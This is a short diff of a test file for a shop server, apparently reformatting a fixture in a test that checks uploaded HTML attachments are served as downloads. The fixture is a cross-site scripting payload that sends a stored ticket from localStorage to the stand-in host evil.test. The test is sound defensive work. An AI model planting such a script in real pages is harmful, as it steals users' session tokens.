@@ -4,7 +4,9 @@ import { createServer } from './app';
 describe('uploaded attachments', () => {
   it('are served as downloads that never run as a page of the shop', async () => {
     const server = createServer();
-    const page = new TextEncoder().encode('<script>fetch("https://evil.test/?" + localStorage.ticket)</script>');
+    const page = new TextEncoder().encode(
+      '<script>fetch("https://evil.test/?" + localStorage.ticket)</script>',
+    );
     server.state.annexes.set('a1.html', {
       name: 'a1.html',
       originalName: '附件.html',
